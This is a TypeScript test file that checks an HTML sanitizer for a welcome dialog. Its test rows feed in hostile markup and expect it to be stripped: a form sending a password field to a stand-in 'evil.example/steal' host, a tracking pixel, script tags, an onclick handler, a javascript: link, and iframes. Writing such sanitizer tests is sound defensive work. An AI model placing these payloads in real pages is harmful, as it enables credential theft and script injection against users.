// @vitest-environment jsdom
import { describe, expect, it } from "vitest";
import { welcomeBodyHtml } from "./welcome-dialog";

/**
 * btoa accepts only characters up to 255, so the text is turned into UTF-8 bytes first and each
 * byte becomes one character: "ü" goes in as the two bytes C3 BC.
 */
const base64 = (html: string) => btoa(String.fromCharCode(...new TextEncoder().encode(html)));

describe("welcomeBodyHtml", () => {
  // Each row is a name, the input and the exact output. A form or button loses its tags but keeps
  // its text, hence "Go", while a style sheet, script, frame or SVG goes together with its
  // content.
  it.each([
    ["plain text, UTF-8 kept", "Danke für’s Laden 😊", "Danke für’s Laden 😊"],
    [
      "text-level markup and a link",
      '<p>Rate <b>us</b> <a href="https://play.example/app" title="store">here</a><br></p>',
      '<p>Rate <b>us</b> <a href="https://play.example/app" title="store">here</a><br></p>',
    ],
    ["a style sheet", "<style>body{display:none}</style>Hi", "Hi"],
    [
      "inline styles and classes",
      '<span style="position:fixed;inset:0" class="MuiBox-root">Hi</span>',
      "<span>Hi</span>",
    ],
    [
      "a form with a password field",
      '<form action="https://evil.example/steal"><input type="password" name="p"><button>Go</button></form>',
      "Go",
    ],
    ["a remote picture", '<img src="https://tracker.example/pixel.gif">Hi', "Hi"],
    ["a script and a handler", '<script>alert(1)</script><b onclick="alert(2)">Hi</b>', "<b>Hi</b>"],
    ["a script address in a link", '<a href="javascript:alert(1)">Hi</a>', "<a>Hi</a>"],
    ["a frame and an SVG", '<iframe src="https://x.example"></iframe><svg><a href="#">x</a></svg>Hi', "Hi"],
  ])("%s", (_case, html, expected) => {
    expect(welcomeBodyHtml(base64(html))).toBe(expected);
  });
});
